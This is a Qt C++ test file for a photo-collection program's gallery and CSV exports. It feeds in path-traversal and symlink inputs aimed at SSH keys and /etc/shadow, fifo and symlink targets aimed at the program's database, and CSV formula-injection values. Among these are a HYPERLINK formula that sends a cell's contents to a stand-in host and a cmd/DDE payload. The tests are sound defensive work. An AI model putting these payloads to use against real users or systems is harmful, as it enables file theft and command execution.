#include "care/GalleryManifest.h"

#include "support/CollectionFixture.h"
#include "support/ProgramRun.h"
#include "support/TestSupport.h"

#include <QDirIterator>

#include <csignal>
#include <sys/resource.h>
#include <sys/stat.h>

using namespace CollectionFixture;
using namespace ProgramRun;

namespace {

const char* GoodCopy = "./Data/Pictures/Folder001/gut.jpg";
const char* GroupCopy = "./Data/Pictures/AuxFolder/gruppe.jpg";

QString outside(const QString& name)
{
    return QDir::current().absoluteFilePath("aussen/" + name);
}

// A group with its picture and an entry with one good copy; the database
// is closed for the program.
int openCollection()
{
    TestSupport::openFreshDatabase();
    TestSupport::writeImage(GroupCopy, 300, 200);
    const int series = addSeries("BR 101", addGroup("Elektro", GroupCopy));
    const int entry = addEntry(series, "101 001", "Köln", "", QDate(2011, 3, 7));
    TestSupport::writeImage(GoodCopy, 750, 500);
    addPicture(entry, GoodCopy, "/fotos/gut.jpg");
    return entry;
}

// Every file below folder with its bytes, by path.
QMap<QString, QByteArray> filesBelow(const QString& folder)
{
    QMap<QString, QByteArray> files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        files.insert(path, it.fileInfo().isFile() ? TestSupport::readFile(path) : QByteArray());
    }
    return files;
}

}

class tst_ExportSafety : public QObject {
    Q_OBJECT
private slots:
    void init() { m_dir = std::make_unique<TempWorkDir>(); }
    void cleanup() { m_dir.reset(); }

    void galleryTakesOnlyPicturesOfTheCollection_data();
    void galleryTakesOnlyPicturesOfTheCollection();
    void exportRefusesTarget_data();
    void exportRefusesTarget();
    void failedWriteLeavesTheFileAsItWas_data();
    void failedWriteLeavesTheFileAsItWas();
    void csvKeepsFormulasAsQuotedText();

private:
    std::unique_ptr<TempWorkDir> m_dir;
};

void tst_ExportSafety::galleryTakesOnlyPicturesOfTheCollection_data()
{
    QTest::addColumn<QString>("row");
    QTest::newRow("absolute path outside (~/.ssh/id_rsa)") << outside("id_rsa");
    QTest::newRow("climbs out (../../secret)") << "./Data/Pictures/../../aussen/secret/plan.jpg";
    QTest::newRow("climbs out of a picture folder") << "./Data/Pictures/Folder001/../../../aussen/secret/plan.jpg";
    QTest::newRow("the database") << "./Data/ravobas.dat";
    QTest::newRow("a picture in Data, not in Pictures") << "./Data/privat.jpg";
    QTest::newRow("a private text outside (/etc/shadow)") << outside("shadow");
    QTest::newRow("a system file") << "/etc/passwd";
    QTest::newRow("link in Pictures to a file outside") << "./Data/Pictures/Folder001/link.jpg";
    QTest::newRow("picture folder that links outside") << "./Data/Pictures/Folder009/plan.jpg";
    QTest::newRow("no picture, in Pictures") << "./Data/Pictures/Folder001/kein-bild.jpg";
}

// Every private file is a real picture where that lets it pass a decode,
// so that only where it lies keeps it out.
void tst_ExportSafety::galleryTakesOnlyPicturesOfTheCollection()
{
    QFETCH(QString, row);
    QDir().mkpath("aussen/secret");
    TestSupport::writeImage(outside("id_rsa"), 64, 64);
    TestSupport::writeImage(outside("secret/plan.jpg"), 64, 64);
    TestSupport::writeFile(outside("shadow"), "root:$6$geheim:19000:0:99999:7:::\n");
    const int entry = openCollection();
    TestSupport::writeImage("./Data/privat.jpg", 64, 64);
    TestSupport::writeFile("./Data/Pictures/Folder001/kein-bild.jpg", "kein Bild");
    QVERIFY(QFile::link(outside("id_rsa"), "./Data/Pictures/Folder001/link.jpg"));
    QVERIFY(QFile::link(outside("secret"), "./Data/Pictures/Folder009"));
    addPicture(entry, row, "/fotos/fremd.jpg");
    TestSupport::closeDatabase();

    const Run run = ravo({ "--export-html", "galerie" });
    QCOMPARE(run.status, 0);
    QVERIFY2(run.out.contains("\n1 Bild fehlt in der Galerie: nicht da, nicht unter Data/Pictures oder kein Bild.\n"),
        qPrintable(run.out));
    QStringList taken = filesBelow("galerie/bilder").keys();
    taken.sort();
    QCOMPARE(taken, QStringList({ "galerie/bilder/AuxFolder/gruppe.jpg", "galerie/bilder/Folder001/gut.jpg" }));
    QCOMPARE(TestSupport::readFile("galerie/bilder/Folder001/gut.jpg"), TestSupport::readFile(GoodCopy));
    QVERIFY(TestSupport::readFile("galerie/baureihe-1.html").contains("<p>(Bild fehlt)</p>"));
}

void tst_ExportSafety::exportRefusesTarget_data()
{
    QTest::addColumn<QString>("option");
    QTest::addColumn<QString>("target");
    QTest::newRow("csv onto the database") << "--export-csv"
                                           << "Data/ravobas.dat";
    QTest::newRow("csv onto a copy") << "--export-csv" << GoodCopy;
    QTest::newRow("csv into Data by a longer way") << "--export-csv"
                                                   << "aussen/../Data/Pictures/liste.csv";
    QTest::newRow("csv through a link to the database") << "--export-csv"
                                                        << "ziel.csv";
    QTest::newRow("csv through a folder linked to Data") << "--export-csv"
                                                         << "daten/liste.csv";
    // A pipe stands for every device: a test run as root with a faulty
    // export would replace /dev/full itself.
    QTest::newRow("csv onto a pipe") << "--export-csv"
                                     << "rohr";
    QTest::newRow("html whose page is a pipe") << "--export-html"
                                               << "umgelenkt";
    QTest::newRow("csv, empty name") << "--export-csv"
                                     << "";
    QTest::newRow("html into Data") << "--export-html"
                                    << "Data/galerie";
    QTest::newRow("html into the pictures") << "--export-html"
                                            << "./Data/Pictures";
    QTest::newRow("html through a folder linked to Data") << "--export-html"
                                                          << "daten/galerie";
    QTest::newRow("html whose picture folder links into Data") << "--export-html"
                                                               << "verbogen";
    QTest::newRow("html whose page links to the database") << "--export-html"
                                                           << "verlinkt";
    QTest::newRow("html, empty name") << "--export-html"
                                      << "";
}

// Nothing below ./Data changes, nothing is written beside it; an empty
// name may also be refused by the parser itself (status 2).
void tst_ExportSafety::exportRefusesTarget()
{
    QFETCH(QString, option);
    QFETCH(QString, target);
    openCollection();
    TestSupport::closeDatabase();
    QDir().mkpath("aussen");
    QDir().mkpath("verbogen");
    QDir().mkpath("umgelenkt");
    QDir().mkpath("verlinkt");
    QCOMPARE(::mkfifo("rohr", 0600), 0);
    QCOMPARE(::mkfifo("umgelenkt/index.html", 0600), 0);
    QVERIFY(QFile::link(QDir::current().absoluteFilePath("Data/ravobas.dat"), "ziel.csv"));
    QVERIFY(QFile::link(QDir::current().absoluteFilePath("Data"), "daten"));
    QVERIFY(QFile::link(QDir::current().absoluteFilePath("Data/Pictures"), "verbogen/bilder"));
    QVERIFY(QFile::link(QDir::current().absoluteFilePath("Data/ravobas.dat"), "verlinkt/index.html"));
    const QMap<QString, QByteArray> before = filesBelow("Data");
    const QStringList beside = QDir().entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System);

    const Run run = ravo({ option, target });
    QVERIFY2(run.status == 1 || (target.isEmpty() && run.status == 2), qPrintable(QString::number(run.status)));
    QVERIFY2(run.err.startsWith("Fehler: ") || run.status == 2, qPrintable(run.err));
    QVERIFY2(!run.out.contains("geschrieben"), qPrintable(run.out));
    QCOMPARE(filesBelow("Data"), before);
    QCOMPARE(QDir().entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System), beside);
    QVERIFY(QFileInfo("ziel.csv").isSymLink() && QFileInfo("verlinkt/index.html").isSymLink());
    for (const char* pipe : { "rohr", "umgelenkt/index.html" }) {
        struct stat status;
        QVERIFY(::stat(pipe, &status) == 0 && S_ISFIFO(status.st_mode));
    }
}

void tst_ExportSafety::failedWriteLeavesTheFileAsItWas_data()
{
    QTest::addColumn<QString>("option");
    QTest::addColumn<QString>("target");
    QTest::addColumn<QString>("file");
    QTest::newRow("csv") << "--export-csv"
                         << "liste.csv"
                         << "liste.csv";
    QTest::newRow("html") << "--export-html"
                          << "galerie"
                          << "galerie/index.html";
}

// The program may write no file longer than 16 KiB: as on a full disk, a
// write ends short (EFBIG) and the rest is refused.
void tst_ExportSafety::failedWriteLeavesTheFileAsItWas()
{
    QFETCH(QString, option);
    QFETCH(QString, target);
    QFETCH(QString, file);
    openCollection();
    addEntries(addSeries("BR 103", addGroup("Diesel")), 400);
    TestSupport::closeDatabase();
    QDir().mkpath("galerie");
    // An earlier gallery's list, so that the export writes into the folder.
    TestSupport::writeFile("galerie/" + GalleryManifest::fileName(), "Ravo App Galerie 1\nindex.html\n");
    TestSupport::writeFile(file, "wie vorher");

    const Run run = ravo({ option, target }, QDir::currentPath(), 60000, withoutDisplay(), [] {
        std::signal(SIGXFSZ, SIG_IGN);
        const rlimit limit { 16384, 16384 };
        setrlimit(RLIMIT_FSIZE, &limit);
    });
    QCOMPARE(run.status, 1);
    QVERIFY2(run.err.startsWith("Fehler: "), qPrintable(run.err));
    QVERIFY2(!run.out.contains("geschrieben"), qPrintable(run.out));
    QCOMPARE(TestSupport::readFile(file), QByteArray("wie vorher"));
}

// Fields a spreadsheet would take for a formula stay the collection's text,
// quoted like every text.
void tst_ExportSafety::csvKeepsFormulasAsQuotedText()
{
    TestSupport::openFreshDatabase();
    const int series = addSeries("=1+1", addGroup("@SUMME(A1)"));
    addEntry(
        series, "=HYPERLINK(\"http://x.example/?d=\"&A1,\"101\")", "+cmd|' /C calc'!A0", "-2+3\n@x", QDate(2011, 3, 7));
    TestSupport::closeDatabase();

    const Run run = ravo({ "--export-csv", "liste.csv" });
    QCOMPARE(run.status, 0);
    const QList<QByteArray> lines = TestSupport::readFile("liste.csv").mid(3).split('\n');
    QCOMPARE(lines.at(0),
        QByteArray("\"Gruppe\",\"Baureihe\",\"Nummer\",\"Ort\",\"Datum\",\"Kommentar\",\"Fotos\","
                   "\"Originale\"\r"));
    QCOMPARE(lines.at(1) + '\n' + lines.at(2),
        QByteArray("\"@SUMME(A1)\",\"=1+1\",\"=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"101\"\")\","
                   "\"+cmd|' /C calc'!A0\",\"2011-03-07\",\"-2+3\n@x\",0,\"\"\r"));
}

QTEST_GUILESS_MAIN(tst_ExportSafety)
#include "tst_ExportSafety.moc"
